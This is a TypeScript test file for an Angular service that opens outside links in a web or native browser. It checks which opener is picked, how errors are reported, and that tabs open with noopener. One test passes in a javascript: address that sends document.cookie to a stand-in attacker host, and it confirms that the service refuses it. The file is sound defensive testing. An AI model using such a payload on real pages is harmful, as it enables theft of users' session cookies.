/*
 * Covers opening outside addresses in two halves. The first runs the service against a mocked
 * browser and reporter, to see which opener is picked and what is reported. The second resolves
 * the real browser token and spies on the window and Capacitor calls beneath it.
 */
import { TestBed } from '@angular/core/testing';
import { provideZonelessChangeDetection } from '@angular/core';
import { Capacitor } from '@capacitor/core';
import type { Mock } from 'vitest';
import { ERROR_REPORTER } from './crash-reporter';
import { IabService, SYSTEM_BROWSER, SystemBrowser } from './iab-service';
import { RefusedAddressError } from './outside-address';

describe('IabService', () => {
  let browser: { [K in keyof SystemBrowser]: Mock<SystemBrowser[K]> };
  let report: Mock<(error: unknown) => void>;
  let service: IabService;

  beforeEach(() => {
    // Defaults to the web; tests that need a native platform override `isNative` before calling
    // the service.
    browser = {
      isNative: vi.fn(() => false),
      openNative: vi.fn(async () => undefined),
      openWeb: vi.fn(),
    };
    report = vi.fn();
    TestBed.configureTestingModule({
      providers: [
        provideZonelessChangeDetection(),
        { provide: SYSTEM_BROWSER, useValue: browser },
        { provide: ERROR_REPORTER, useValue: report },
      ],
    });
    service = TestBed.inject(IabService);
  });

  // `as const` keeps the opener names as literal types, so they can index the mocked browser
  // below.
  it.each([
    [false, 'openWeb', 'openNative'],
    [true, 'openNative', 'openWeb'],
  ] as const)('on a native platform %s opens with %s', async (native, used, unused) => {
    browser.isNative.mockReturnValue(native);
    await service.openWithBrowser('https://promos.movra.mx/julio');
    // The service passes on the parser's href, which equals the input here because the address
    // already has a path; a bare host would gain a trailing slash.
    expect(browser[used]).toHaveBeenCalledWith('https://promos.movra.mx/julio');
    expect(browser[unused]).not.toHaveBeenCalled();
    expect(report).not.toHaveBeenCalled();
  });

  it('refuses a script address and reports its scheme only', async () => {
    await service.openWithBrowser('javascript:fetch("//evil.example?c="+document.cookie)');
    expect(browser.openWeb).not.toHaveBeenCalled();
    expect(browser.openNative).not.toHaveBeenCalled();
    // The service resolves after a refusal instead of throwing, so the reported error is the only
    // sign of it.
    const error = report.mock.calls[0][0] as RefusedAddressError;
    expect(error).toBeInstanceOf(RefusedAddressError);
    expect(error.scheme).toBe('javascript:');
    // The message is built from the scheme alone, so no part of the refused address reaches a
    // report.
    expect(error.message).not.toContain('evil');
  });

  it('passes a failure of the native browser on to the caller', async () => {
    browser.isNative.mockReturnValue(true);
    browser.openNative.mockRejectedValue(new Error('no browser'));
    // The service awaits the native call without catching, so the rejection reaches the caller,
    // who has to handle it.
    await expect(service.openWithBrowser('https://movra.mx')).rejects.toThrow('no browser');
  });
});

describe('the system browser', () => {
  // No browser is provided here, so the token's own root factory supplies it.
  beforeEach(() => TestBed.configureTestingModule({ providers: [provideZonelessChangeDetection()] }));
  afterEach(() => vi.restoreAllMocks());

  it('opens a web tab without a handle back to the app', () => {
    // Stubbed so that no real tab opens; null is also what browsers return when `noopener` is set.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    TestBed.inject(SYSTEM_BROWSER).openWeb('https://movra.mx/');
    expect(open).toHaveBeenCalledWith('https://movra.mx/', '_blank', 'noopener,noreferrer');
  });

  it('asks Capacitor which platform it runs on', () => {
    vi.spyOn(Capacitor, 'isNativePlatform').mockReturnValue(true);
    expect(TestBed.inject(SYSTEM_BROWSER).isNative()).toBe(true);
  });
});
